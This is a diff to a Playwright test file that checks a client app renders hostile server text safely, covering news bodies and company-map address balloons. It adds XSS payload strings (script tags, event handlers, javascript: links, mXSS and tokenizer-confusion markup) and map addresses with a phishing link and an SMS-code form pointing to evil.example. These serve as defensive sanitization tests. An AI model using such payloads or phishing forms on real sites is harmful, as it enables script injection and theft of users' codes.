@@ -1,10 +1,13 @@
 // Hostile markup in every server text the client shows: scripts, event
 // handlers, javascript: and data: links, srcdoc frames, SVG with script, CSS
-// with addresses, and markup cut in half by the shortened titles. No script may
-// run, no navigation may happen, and plain-text places show the text as text.
+// with addresses, markup cut in half by the shortened titles, and quotes that
+// put a tokenizer other than the browser's out of step; the company map's
+// addresses too. No script may run, no navigation may happen, and plain-text
+// places show the text as text.
 import type { Page, Route } from '@playwright/test';
-import { test, expect, contentUrl, holder, seed } from './fixtures';
+import { test, expect, contentUrl, holder, onState, seed } from './fixtures';
 import { states } from '../src/app/states';
+import { TOKENIZER_PAYLOADS, VISIBLE_TEXT_PAYLOAD } from '../src/hostile/hostileMarkup';
 
 const PAYLOADS = [
   '<script>__zmXss("script")</script>',
@@ -17,6 +20,9 @@ const PAYLOADS = [
   '<div style="background:url(javascript:__zmXss(\'css\'))">css</div>',
   '<form action="javascript:__zmXss(\'form\')"><button>ok</button></form>',
   '<math><mtext><table><mglyph><style><img src=x onerror="__zmXss(\'mxss\')">',
+  // A quote where a tokenizer that is not the browser's takes it for an attribute's.
+  ...TOKENIZER_PAYLOADS.map((payload, i) => payload.replaceAll('HANDLER', `__zmXss('tokenizer-${i}')`)),
+  VISIBLE_TEXT_PAYLOAD,
 ];
 
 /** 48 and 61 characters of text, so the 50- and 65-character cuts fall inside the markup. */
@@ -61,7 +67,17 @@ async function poisonReplies(page: Page): Promise<void> {
   await page.route(/:10010\/(?!static\/)/, handler);
 }
 
+/** Addresses of a company as the map gets them: a phishing link, a form, handlers, markup cut in half. */
+const MAP_ADDRESSES = [
+  'ул. Садовая, 1 <a href="https://evil.example/phish" target="_blank">Подтвердите карту</a>',
+  'ул. Лесная, 2 <form action="https://evil.example/"><input name="code" placeholder="Код из СМС"><button>Отправить</button></form>',
+  ...PAYLOADS.slice(0, 12).map((payload, i) => `пр. Мира, ${i + 3} ${payload}`),
+];
+const MARKERS = MAP_ADDRESSES.map((address, i) => ({ address, phone: '', worktime: '', coords: { lat: String(56.2 + i / 200), long: String(43.4 + i / 200) } }));
+
 const PARAMS: Record<string, Record<string, unknown>> = {
+  'tab.company-onmap': { title: 'Кофейня', markers: MARKERS },
+  'page.company-onmap': { title: 'Кофейня', markers: MARKERS },
   'tab.catalog-companylist': { cat_id: 100, title: 'Кафе и рестораны', subcats: [] },
   'tab.company': { company_id: 1001 },
   'page.company': { company_id: 1001 },
@@ -149,3 +165,49 @@ test('links in the start-up notice open in the system browser and never navigate
   expect(seen.opened).toEqual(OPENED_FROM_DIALOG.map((url) => `${url} noopener`));
 });
 
+/** From the card, once start-up has shown it, to a state with its parameters; the transition is not awaited in the page. */
+async function go(page: Page, name: string, params: Record<string, unknown>): Promise<void> {
+  await onState(page, 'tab.card');
+  await expect(page.locator('[data-state="tab.card"] #code128 svg')).toBeVisible();
+  await expect(page.locator('html[data-zm-pending]')).toHaveCount(0);
+  await page.evaluate(([n, p]) => void (window as unknown as { __zmNav: { go(n: string, p: unknown): Promise<boolean> } }).__zmNav.go(n, p), [name, params] as const);
+  await expect(page.locator('html')).toHaveAttribute('data-zm-state', name);
+  await expect(page.locator('html[data-zm-busy]')).toHaveCount(0);
+}
+
+test('a quote in a comment, a raw-text element or CDATA hides no tag: no handler reaches a parser, no text is lost', async ({ page }) => {
+  const ran: string[] = [];
+  await page.exposeBinding('__zmXss', (_source, what: string) => void ran.push(what));
+  const payloads = TOKENIZER_PAYLOADS.map((payload, i) => payload.replaceAll('HANDLER', `__zmXss('tokenizer-${i}')`));
+  const body = `<p>Новость</p>${payloads.join('\n')}${VISIBLE_TEXT_PAYLOAD}`;
+  await page.route(/:10020\/api\/getnews\b/, (route) => route.fulfill({ json: { code: 1, news: { id: 501, name: 'Новость', date: 1767225600, body } } }));
+  await seed(page, await holder());
+  await go(page, 'page.inform-news', { news_id: 501 });
+  const shown = page.locator('[data-state="page.inform-news"] .zm-news-body');
+  await expect(shown).toContainText('Заказ "online" и Once more');
+  // Each payload's picture is there, as the browser reads the text, and none carries a handler.
+  await expect(shown.locator('img')).toHaveCount(payloads.length);
+  await expect(shown.locator('[onerror], [onload]')).toHaveCount(0);
+  expect(ran, 'scripts that ran').toEqual([]);
+});
+
+test('the company map shows hostile addresses as text in its balloons and opens nothing', async ({ page, context }) => {
+  const ran: string[] = [];
+  await page.exposeBinding('__zmXss', (_source, what: string) => void ran.push(what));
+  const opened: string[] = [];
+  context.on('page', (other) => opened.push(other.url()));
+  await seed(page, await holder());
+  await go(page, 'tab.company-onmap', { title: 'Кофейня', markers: MARKERS });
+  const map = page.locator('[data-state="tab.company-onmap"]');
+  const dots = map.locator('[data-zm-mark]');
+  await expect(dots).toHaveCount(MAP_ADDRESSES.length);
+  const balloon = map.locator('.zmm-balloon-content');
+  for (const [i, address] of MAP_ADDRESSES.entries()) {
+    await dots.nth(i).dispatchEvent('click');
+    await expect(balloon).toHaveText(address);
+    await expect(balloon.locator('*')).toHaveCount(0);
+  }
+  await balloon.click();
+  expect(ran, 'scripts that ran').toEqual([]);
+  expect(opened, 'windows opened').toEqual([]);
+});
